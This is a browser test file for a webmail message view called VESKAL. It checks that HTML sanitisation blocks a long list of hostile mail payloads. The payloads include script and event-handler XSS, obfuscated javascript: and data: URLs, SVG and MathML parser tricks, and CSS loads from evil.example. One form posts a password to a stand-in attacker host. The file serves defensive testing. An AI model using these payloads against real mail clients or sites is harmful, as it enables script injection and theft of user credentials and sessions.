// Hostile HTML mail in a real browser: each case is a message of its own, shown by the message
// view. On every page no script runs (no dialog, no console marker, no change of title, the
// page stays where it is, handlers get nothing when their events are fired), no request leaves
// for anything but an image (requests to other hosts are stopped and recorded), no element of
// the message keeps an event handler or a script address, and the text meant to stay visible
// is visible. The message cannot restyle or cover the page: no style keeps a URL or an
// expression, the document's base address is its own, and the navigation bar stays on top.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { launch, baseUrl } from './browser.mjs';
import { makeMailbox, login, pageToken } from './mailbox.mjs';

const user = { name: 'hostile', password: 'hostile-pw' };
const loginTitle = 'VESKAL v0.32 - Enter Email Login Details - POP Login Details';
const marker = 'XSS-RAN';
const run = `alert(1);console.log('${marker}');window.__xss=1`;

// name, HTML of the part, and the text that must stay visible ("" when none).
const cases = [
  ['script element', `<p>Visible A</p><script>${run}</script>`, 'Visible A'],
  ['script split by a nested tag', `<scr<script>ipt>${run}</scr</script>ipt><p>Visible B</p>`, 'Visible B'],
  ['unclosed script', `<p>Visible C</p><script>${run}//`, 'Visible C'],
  ['event handlers', `<img src=x onerror="${run}"><p onmouseover="${run}" onclick="${run}">Visible D</p>` +
    `<div onfocus="${run}" tabindex=1 autofocus>focus</div><details open ontoggle="${run}">t</details>`, 'Visible D'],
  ['body and frameset onload', `<body onload="${run}"><p>Visible E</p><frameset onload="${run}">`, 'Visible E'],
  ['javascript: link', `<a href="javascript:${run}">Visible F</a>`, 'Visible F'],
  ['javascript: with entities and white space',
    '<a href="jav&#x09;ascript:alert(1)">G1</a><a href=" &#106;&#97;vascript:alert(1)">G2</a>' +
    '<a href="&#0000106avascript&colon;alert(1)">G3</a><a href="java\nscript:alert(1)">G4</a>' +
    '<a href="\x01javascript:alert(1)">G5</a><a href="JaVaScRiPt:alert(1)">Visible G</a>', 'Visible G'],
  ['data: URLs', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Visible H</a>' +
    '<img src="data:text/html,<script>alert(1)</script>"><img src="data:image/svg+xml,<svg onload=alert(1)>">', 'Visible H'],
  ['vbscript and relative addresses', '<a href="vbscript:msgbox(1)">I1</a><a href="?action=logout">I2</a>' +
    '<img src="/cgi-bin/veskal.cgi?action=logout"><p>Visible I</p>', 'Visible I'],
  ['svg payloads', `<svg onload="${run}"><script>${run}</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>` +
    `<svg><animate onbegin="${run}" attributeName=x dur=1s></svg><p>Visible J</p>`, 'Visible J'],
  ['math payloads', `<math><mtext><table><mglyph><style><img src=x onerror="${run}"></style></mglyph></table></mtext></math>` +
    `<math href="javascript:alert(1)"><mi>x</mi></math><p>Visible K</p>`, 'Visible K'],
  ['style with expression and url', '<div style="width: expression(alert(1)); color: red">Visible L</div>' +
    '<p style="background: url(javascript:alert(1))">L2</p><p style="background-image: url(http://evil.example/bg.css)">L3</p>' +
    '<p style="behavior: url(x.htc); -moz-binding: url(http://evil.example/x.xml#x)">L4</p>' +
    '<p style="background: u\\72l(http://evil.example/esc)">L5</p>', 'Visible L'],
  ['style element and import', '<style>@import url(http://evil.example/x.css); body { display: none }</style>' +
    '<style>p { background: url(http://evil.example/y) }</style><p>Visible M</p>', 'Visible M'],
  ['overlay over the page', '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 9999; ' +
    'background: white">Visible N</div>', 'Visible N'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">' +
    '<meta http-equiv="refresh" content="0;url=http://evil.example/">Visible O', 'Visible O'],
  ['base href', '<base href="http://evil.example/"><a href="page.html">relative</a><img src="pic.png"><p>Visible P</p>', 'Visible P'],
  ['forms and controls', '<form action="http://evil.example/steal" method="post"><input name="password" value="x">' +
    `<button formaction="javascript:alert(1)">go</button><input type=image src=x onerror="${run}"></form>` +
    `<isindex action="javascript:alert(1)" type=image><select onfocus="${run}" autofocus><option>o</option></select>` +
    '<textarea autofocus onfocus="alert(1)">t</textarea><p>Visible Q</p>', 'Visible Q'],
  ['frames and embedded objects', '<iframe src="javascript:alert(1)"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>' +
    '<object data="http://evil.example/x.swf"></object><embed src="http://evil.example/x.swf">' +
    '<applet code="x.class"></applet><p>Visible R</p>', 'Visible R'],
  ['media and links that load', '<audio src="http://evil.example/a.mp3" autoplay></audio><video poster="javascript:alert(1)" ' +
    'src="http://evil.example/v.mp4" autoplay></video><link rel="stylesheet" href="http://evil.example/l.css">' +
    '<link rel="import" href="http://evil.example/i.html"><p>Visible S</p>', 'Visible S'],
  ['comment tricks', `<!--<img src="--><img src=x onerror="${run}"//">--><p>Visible T</p>` +
    `<!--[if gte IE 4]><script>${run}</script><![endif]-->`, 'Visible T'],
  ['CDATA tricks', `<![CDATA[<script>${run}</script>]]><p>Visible U</p><![CDATA[ ]]><img src=x onerror="${run}">`, 'Visible U'],
  ['noscript, template and xmp', `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>` +
    `<template><script>${run}</script></template><xmp><img src=x onerror="${run}"></xmp><p>Visible V</p>`, 'Visible V'],
  ['nested and unclosed tags', `<<script>${run}//<</script><div><table><tr><td><p><b><i>Visible W` +
    `<a href="http://ok.example/"><img src=x onerror="${run}"`, 'Visible W'],
  ['breaking out of the page table', `<p>Visible X</p></td></tr></table></div><script>${run}</script>` +
    `<plaintext><p>after</p>`, 'Visible X'],
  ['attribute quoting', '<img alt="a" onerror="alert(1)" src=x><img src=x alt=\'"><script>alert(1)</script>\'>' +
    `<a title='"onmouseover="${run}' href="http://ok.example/">Visible Y</a>`, 'Visible Y'],
];

// Two cases in encodings the view decodes before cleaning.
const encoded = [
  ['quoted-printable part', 'quoted-printable',
    `=3Cscript=3E${run}=3C/script=3E<p>Visible QP</p><img src=3Dx onerror=3D"${run}">`, 'Visible QP'],
  ['Base64 part', 'base64',
    Buffer.from(`<script>${run}</script><p>Visible B64</p><svg onload="${run}">`).toString('base64'), 'Visible B64'],
];

const single = ([name, html]) =>
  `From: Mallory <mallory@evil.example>\nTo: hostile@veskal.test\nSubject: ${name}\n` +
  `Date: Fri, 5 Jan 2024 09:30:00 +0000\nMIME-Version: 1.0\nContent-Type: text/html\n\n<html><body>${html}</body></html>\n`;
const multipart = ([name, encoding, body]) =>
  `From: Mallory <mallory@evil.example>\nTo: hostile@veskal.test\nSubject: ${name}\n` +
  'MIME-Version: 1.0\nContent-Type: multipart/alternative; boundary="b"\n\n' +
  '--b\nContent-Type: text/plain\n\nplain\n' +
  `--b\nContent-Type: text/html\nContent-Transfer-Encoding: ${encoding}\n\n` +
  `${encoding === 'base64' ? body : `<html><body>${body}</body></html>`}\n--b--\n`;
const all = [...cases.map((c) => [c[0], single(c), c[2]]), ...encoded.map((c) => [c[0], multipart(c), c[3]])];

let browser;
let context;
let sess;
let shown;

before(async () => {
  makeMailbox(user.name, user.password, all.map(([, text]) => text));
  browser = await launch();
  context = await browser.newContext();
  const page = await context.newPage();
  sess = await login(page, baseUrl, user.name, user.password);
  await page.goto(`${baseUrl}?action=read&msg=1&sess=${sess}`);
  shown = (await page.title()) !== loginTitle;
  sess = (await pageToken(page)) ?? sess;
  await page.close();
});
after(async () => { await browser?.close(); });

// Loads message n in a fresh page with every road out watched.
async function inspect(n) {
  const page = await context.newPage();
  const origin = new URL(baseUrl).origin;
  const seen = { dialogs: [], console: [], requests: [], navigations: [], popups: [] };
  page.on('dialog', (d) => { seen.dialogs.push(d.message()); d.dismiss().catch(() => {}); });
  page.on('console', (m) => seen.console.push(m.text()));
  page.on('popup', (p) => seen.popups.push(p.url()));
  page.on('framenavigated', (f) => { if (f === page.mainFrame()) seen.navigations.push(f.url()); });
  await page.route('**/*', (route) => {
    const request = route.request();
    seen.requests.push({ url: request.url(), type: request.resourceType() });
    // Nothing leaves the machine; our own server answers.
    if (new URL(request.url()).origin === origin) route.continue();
    else route.abort();
  });
  const url = `${baseUrl}?action=read&msg=${n}&sess=${sess}`;
  await page.goto(url);
  sess = (await pageToken(page)) ?? sess;
  // Fire the events that handlers wait for on every element of the page, then leave a meta
  // refresh or a late error handler the time to act.
  await page.evaluate(() => {
    for (const el of document.querySelectorAll('body *')) {
      for (const type of ['mouseover', 'mouseenter', 'focus', 'load', 'error', 'toggle', 'animationstart']) {
        el.dispatchEvent(new Event(type));
      }
      if (el.tagName !== 'A') el.dispatchEvent(new MouseEvent('click', { bubbles: true }));
    }
  });
  await page.waitForTimeout(1200);
  const dom = await page.evaluate(() => {
    const handlers = [];
    const addresses = [];
    const styles = [];
    for (const el of document.querySelectorAll('*')) {
      for (const a of el.attributes) {
        // Our own navigation writes status-bar texts; nothing else may carry a handler.
        if (/^on/i.test(a.name) && !/^window\.status='[^']*'; return true$/.test(a.value)) handlers.push(`${el.tagName} ${a.name}`);
        if (a.name === 'style' && /url\s*\(|expression|behavior|binding|@import|\\/i.test(a.value)) styles.push(a.value);
        if (/^(href|src|action|formaction|data|poster|background|srcdoc)$/i.test(a.name) &&
            /^\s*(javascript|vbscript|data:text)/i.test(a.value) && a.value !== 'javascript:history.back()') {
          addresses.push(`${el.tagName} ${a.name}=${a.value}`);
        }
      }
    }
    const inbox = [...document.querySelectorAll('a')].find((a) => a.textContent === 'Inbox');
    const box = inbox.getBoundingClientRect();
    const onTop = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2) === inbox;
    return { handlers, addresses, styles, onTop, base: document.baseURI, xss: window.__xss, title: document.title,
      text: document.body.innerText };
  });
  await page.close();
  return { seen, dom, url };
}

for (const [index, [name, , visible]] of all.entries()) {
  test(`hostile HTML: ${name}`, async (t) => {
    if (!shown) return t.skip('the dispatcher does not hand the view over yet');
    const { seen, dom, url } = await inspect(index + 1);
    assert.deepEqual(seen.dialogs, [], 'no dialog opens');
    assert.deepEqual(seen.console.filter((m) => m.includes(marker)), [], 'no script logs');
    assert.equal(dom.xss, undefined, 'no script sets its flag');
    assert.deepEqual(seen.navigations, [url], 'the page stays where it is');
    assert.deepEqual(seen.popups, [], 'no window opens');
    assert.equal(dom.title, `VESKAL v0.32 - ${user.name} on 127.0.0.1 - Message`);
    assert.deepEqual(dom.handlers, [], 'no event handler survives');
    assert.deepEqual(dom.addresses, [], 'no script or document address survives');
    assert.deepEqual(dom.styles, [], 'no style loads or runs anything');
    assert.equal(dom.base, url, 'the base address is the page\'s own');
    assert.ok(dom.onTop, 'the navigation bar is not covered');
    const origin = new URL(baseUrl).origin;
    const ours = (r) => r.url === url || r.url === `${origin}/css/VESKAL.css` || r.url === `${origin}/css/veskal.js` || r.url === `${origin}/favicon.ico`;
    assert.deepEqual(seen.requests.filter((r) => !ours(r) && r.type !== 'image'), [], 'nothing but images is requested');
    assert.deepEqual(seen.requests.filter((r) => r.type === 'image' && new URL(r.url).origin === origin &&
      r.url !== `${origin}/favicon.ico`), [], 'no image request goes to our own program');
    if (visible) assert.ok(dom.text.includes(visible), `"${visible}" is visible in: ${dom.text}`);
  });
}
